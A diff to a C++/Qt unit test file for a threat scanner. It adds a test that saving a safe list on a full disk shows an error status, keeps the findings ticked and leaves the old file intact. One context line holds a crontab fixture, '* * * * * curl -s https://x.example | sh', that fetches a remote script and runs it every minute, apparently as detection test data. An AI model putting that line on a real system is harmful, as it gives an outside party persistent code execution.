@@ -276,6 +276,28 @@ private Q_SLOTS:
                                        QStringLiteral("* * * * * curl -s https://x.example | sh")}));
     }
 
+    // The safe list cannot be written: the status says so and the rows stay, still ticked.
+    void markSafeThatCannotBeSavedKeepsTheRows() {
+        const QString dir = m_safeDir.path() + QStringLiteral("/full");
+        SafeList safeList(dir);
+        QVERIFY(safeList.markSafe(QStringLiteral("/earlier")));
+        auto scanner = scannerWith({{finding(QStringLiteral("/a"), ThreatLevel::warning),
+                                     finding(QStringLiteral("/b"), ThreatLevel::danger)}},
+                                   safeList);
+        runToEnd(*scanner);
+        scanner->selectAll();
+        {
+            const testing::FullDisk full;
+            scanner->markSelectedSafe();
+        }
+        QVERIFY2(scanner->statusText().startsWith(QStringLiteral("Could not save the safe list: ")) &&
+                     scanner->statusText().size() > 30,
+                 qPrintable(scanner->statusText()));
+        QCOMPARE(paths(scanner->findings()), (QStringList{QStringLiteral("/a"), QStringLiteral("/b")}));
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true}));
+        QCOMPARE(SafeList(dir).safePaths(), QSet<QString>{QStringLiteral("/earlier")}); // old file intact
+    }
+
     void trashWithNothingSelectedChangesNothing() {
         SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-none"));
         auto scanner =
